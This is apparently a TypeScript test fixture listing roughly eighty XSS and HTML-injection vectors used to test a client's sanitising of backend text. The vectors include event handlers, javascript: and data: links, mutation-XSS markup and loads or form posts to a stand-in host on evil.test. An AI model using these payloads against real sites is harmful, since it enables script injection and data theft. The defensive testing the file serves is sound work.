/**
 * Known XSS and injection vectors, written for this client's tests. In each
 * payload `JS` stands for script that sets `top.__xss` to the vector's number
 * and `URL` for an address on evil.test ending in that number, so that a
 * payload that fires names itself.
 */
export interface Vector {
  /**
   * The place of the entry in PAYLOADS, counted from 1. It shifts when an entry is added or
   * removed further up, so nothing should be keyed to a fixed number.
   */
  readonly id: number;
  /**
   * Shown in failure messages through vectorNamed; expand leaves it as written, so a marker in it
   * stays a plain word.
   */
  readonly name: string;
  /**
   * The payload with its markers filled in. The tests send this string as backend text and compare
   * the plain fields with it character for character.
   */
  readonly html: string;
}

/**
 * Order matters, since the place of an entry becomes its number. Besides JS and URL two more
 * markers are filled in: ID for the bare number, where a payload spells out the assignment itself,
 * and B64 for a whole script element in base64. Markers are found by their capitals wherever they
 * stand, so the lower-case url( of a style stays while the URL inside it is replaced, and a new
 * payload must not hold those letters for another purpose.
 */
const PAYLOADS: [name: string, html: string][] = [
  // Scripts
  ['script element', '<script>JS</script>'],
  ['script with a remote source', '<script src="URL.js"></script>'],
  ['script in capitals, unquoted source', '<SCRIPT SRC=URL.js></SCRIPT>'],
  ['script split by a null character', '<scr\u0000ipt>JS</scr\u0000ipt>'],
  ['attribute breakout then script', '"><script>JS</script>'],
  ['textarea breakout then script', '</textarea><script>JS</script>'],
  ['title breakout then picture', '</title><img src=x onerror=JS>'],

  // Event handlers
  ['img onerror', '<img src=x onerror=JS>'],
  ['img onerror, quoted', '<img src="x" onerror="JS">'],
  ['img onerror, mixed case', '<IMG SRC=x OnErRoR=JS>'],
  ['img onerror with entity-encoded code', '<img src=x onerror="&#x74;&#x6f;&#x70;.__xss=ID">'],
  ['img onerror, tag left open', '<img src=x onerror=JS//'],
  ['img onerror after a slash separator', '<img/src=x/onerror=JS>'],
  ['img with a back-quoted source', '<img src=`x` onerror=JS>'],
  ['img onload on a working picture', '<img src="/assets/icon/favicon.png" onload=JS>'],
  ['svg onload', '<svg onload=JS>'],
  ['svg script', '<svg><script>JS</script></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin=JS attributeName=x dur=1s>'],
  ['body onload', '<body onload=JS>'],
  ['input autofocus onfocus', '<input autofocus onfocus=JS>'],
  ['select autofocus onfocus', '<select autofocus onfocus=JS></select>'],
  ['textarea autofocus onfocus', '<textarea autofocus onfocus=JS></textarea>'],
  ['contenteditable autofocus onfocus', '<div contenteditable autofocus onfocus=JS>x</div>'],
  ['details ontoggle', '<details open ontoggle=JS><summary>x</summary></details>'],
  ['video source onerror', '<video><source onerror=JS></video>'],
  ['audio onerror', '<audio src=x onerror=JS></audio>'],
  ['marquee onstart', '<marquee onstart=JS>x</marquee>'],
  ['full-screen div onmouseover', '<div onmouseover=JS style="position:fixed;inset:0">x</div>'],
  [
    'onanimationstart on a styled element',
    '<p style="animation:spin 1s" onanimationstart=JS>x</p>',
  ],
  ['link with onclick', '<a href="https://veltrano.test/" onclick=JS>x</a>'],

  // Script addresses
  ['javascript: link', '<a href="javascript:JS">x</a>'],
  ['javascript: link in mixed case', '<a href="JaVaScRiPt:JS">x</a>'],
  ['javascript: split by a tab entity', '<a href="jav&#x09;ascript:JS">x</a>'],
  [
    'javascript: as decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;JS">x</a>',
  ],
  ['javascript: after control characters', '<a href=" &#14;  javascript:JS">x</a>'],
  ['javascript: with an entity colon', '<a href="javascript&colon;JS">x</a>'],
  ['data:text/html link', '<a href="data:text/html,<script>JS</script>">x</a>'],
  ['data:text/html link in base64', '<a href="data:text/html;base64,B64">x</a>'],
  ['iframe with a javascript: source', '<iframe src="javascript:JS"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>JS</script>"></iframe>'],
  ['iframe srcdoc with entities', '<iframe srcdoc="&lt;img src=x onerror=JS&gt;"></iframe>'],
  [
    'iframe with a data: document',
    '<iframe src="data:text/html,<script>fetch(\'URL\')</script>"></iframe>',
  ],
  ['iframe with a remote page', '<iframe src="URL"></iframe>'],
  ['object with a javascript: address', '<object data="javascript:JS"></object>'],
  ['object with a remote address', '<object data="URL"></object>'],
  ['embed with a remote address', '<embed src="URL">'],
  ['form with a javascript: action', '<form action="javascript:JS"><button>go</button></form>'],
  ['button formaction', '<form><button formaction="javascript:JS">go</button></form>'],
  [
    'form posting away',
    '<form action="URL" method="post"><input name="k"><input type="submit"></form>',
  ],
  ['isindex action', '<isindex action="javascript:JS" type=image>'],
  ['svg link to javascript:', '<svg><a xlink:href="javascript:JS"><text y="20">x</text></a></svg>'],
  [
    'svg animate turning a link into javascript:',
    '<svg><a><animate attributeName=href values=javascript:JS /><text y="20">x</text></a></svg>',
  ],
  ['math link to javascript:', '<math href="javascript:JS"><mi>x</mi></math>'],
  [
    'maction link',
    '<math><maction actiontype="statusline" xlink:href="javascript:JS">x</maction></math>',
  ],

  // Loads that leave the app and changes to the document
  ['meta refresh to javascript:', '<meta http-equiv="refresh" content="0;url=javascript:JS">'],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=URL">'],
  ['base element', '<base href="URL/">'],
  ['stylesheet link', '<link rel="stylesheet" href="URL.css">'],
  ['style import', "<style>@import 'URL.css';</style>"],
  ['style background', "<style>*{background:url('URL.png')}</style>"],
  ['style attribute background', '<div style="background-image:url(URL.png)">x</div>'],
  ['img srcset', '<img srcset="URL.png 1x" alt="p">'],
  ['picture source srcset', '<picture><source srcset="URL.png"><img alt="p"></picture>'],
  ['video poster', '<video poster="URL.png"></video>'],
  ['image input', '<input type="image" src="URL.png">'],
  ['table background', '<table background="URL.png"><tr><td>x</td></tr></table>'],
  ['svg image', '<svg><image href="URL.png" /></svg>'],
  ['svg use of a remote file', '<svg><use href="URL.svg#x"></use></svg>'],
  ['link ping', '<a href="https://veltrano.test/" ping="URL">x</a>'],
  ['DOM clobbering by name', '<img name="__xss" src=x>'],
  [
    'DOM clobbering by id',
    '<form id="__xss"></form><a id="__xss" href="https://veltrano.test/">x</a>',
  ],

  // Mutation XSS: markup that changes meaning when it is parsed again
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=JS>">'],
  ['style inside svg', '<svg><style><img src=x onerror=JS></style></svg>'],
  ['mglyph in a MathML table', '<math><mtext><table><mglyph><style><img src=x onerror=JS>'],
  [
    'nested forms with MathML',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=JS>',
  ],
  ['svg paragraph end with style', '<svg></p><style><a id="</style><img src=1 onerror=JS>">'],
  [
    'textarea in svg in MathML',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=JS src=1>"></path></textarea></mtext></svg></mglyph></mi></math>',
  ],
  ['template content', '<template><img src=x onerror=JS></template>'],
  ['comment that ends early', '<!--><img src=x onerror=JS>-->'],
  ['CDATA section', '<![CDATA[><img src=x onerror=JS>]]>'],
  ['xmp title', '<xmp><p title="</xmp><img src=x onerror=JS>">'],
  [
    'svg foreignObject iframe',
    '<svg><foreignObject><iframe srcdoc="&lt;script&gt;JS&lt;/script&gt;"></iframe></foreignObject></svg>',
  ],

  // Template syntax: never evaluated, shown as text
  ['Angular interpolation', "{{constructor.constructor('top.__xss=ID')()}}"],
];

/**
 * With id 8, onerror=JS becomes onerror=top.__xss=8; with id 2, URL.js becomes an evil.test
 * address ending in 2.js. The texts put in for URL, JS and ID hold no marker themselves, so a
 * later step does not alter them. They hold no dollar sign either, which replaceAll could read as
 * a pattern.
 */
function expand(html: string, id: number): string {
  // Free of quotes, spaces and angle brackets, so it fits an unquoted attribute, a quoted one and
  // a script alike. Written to top, it reaches the page's own flag even from a frame of the same
  // origin, such as srcdoc. A document from a data: address has an origin of its own and cannot
  // write there; the data: iframe payload fetches URL instead.
  const js = `top.__xss=${id}`;
  // The encoded form last: base64 text may hold the other markers by chance.
  return html
    .replaceAll('URL', `http://evil.test/${id}`)
    .replaceAll('JS', js)
    .replaceAll('ID', String(id))
    .replaceAll('B64', Buffer.from(`<script>${js}</script>`).toString('base64'));
}

/**
 * The same index + 1 goes into the id and into the payload, so a number found in the page leads
 * back to its entry. The order stays that of the table, and the tests rely on it: they compare the
 * card or link at an index with the vector at the same index.
 */
export const VECTORS: readonly Vector[] = PAYLOADS.map(([name, html], index) => ({
  id: index + 1,
  name,
  html: expand(html, index + 1),
}));

/** The vector whose number a fired payload left behind, for failure messages. */
export function vectorNamed(value: unknown): string {
  // Both sides are turned into strings because callers pass the numeric id as well as digits cut
  // out of an address or a script: 12 and '12' find the same vector.
  const vector = VECTORS.find((v) => String(v.id) === String(value));
  // A value with no vector, such as 999 or undefined, comes back as its own text, so a failure
  // message still shows what was found. For 1 the text starts with '#1 script element:' and ends
  // with the expanded payload.
  return vector ? `#${vector.id} ${vector.name}: ${vector.html}` : String(value);
}
